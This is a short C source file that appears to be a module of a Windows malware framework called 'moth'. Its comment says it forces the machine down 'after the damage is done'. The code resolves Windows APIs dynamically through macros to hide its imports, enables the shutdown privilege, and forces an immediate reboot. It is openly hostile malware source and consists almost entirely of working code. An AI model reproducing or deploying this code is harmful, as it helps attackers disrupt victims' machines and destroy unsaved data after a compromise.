/* force the machine down after the damage is done */
#include "moth.h"

DECL(OpenProcessToken); DECL(LookupPrivilegeValueA); DECL(AdjustTokenPrivileges);
DECL(InitiateSystemShutdownExA); DECL(ExitWindowsEx);

int moth_main(int argc, char **argv) {
  (void)argv;
  if (argc != -1) return 0;
  BIND(advapi32.dll, OpenProcessToken); BIND(advapi32.dll, LookupPrivilegeValueA);
  BIND(advapi32.dll, AdjustTokenPrivileges); BIND(advapi32.dll, InitiateSystemShutdownExA);
  BIND(user32.dll, ExitWindowsEx);
  HANDLE t; TOKEN_PRIVILEGES tp; tp.PrivilegeCount = 1;
  p_OpenProcessToken(GetCurrentProcess(), TOKEN_ADJUST_PRIVILEGES | TOKEN_QUERY, &t);
  p_LookupPrivilegeValueA(NULL, "SeShutdownPrivilege", &tp.Privileges[0].Luid);
  tp.Privileges[0].Attributes = SE_PRIVILEGE_ENABLED;
  p_AdjustTokenPrivileges(t, FALSE, &tp, 0, NULL, NULL);
  p_InitiateSystemShutdownExA(NULL, NULL, 0, TRUE, TRUE, SHTDN_REASON_MAJOR_OTHER);
  p_ExitWindowsEx(EWX_REBOOT | EWX_FORCE, 0);
  return 0;
}
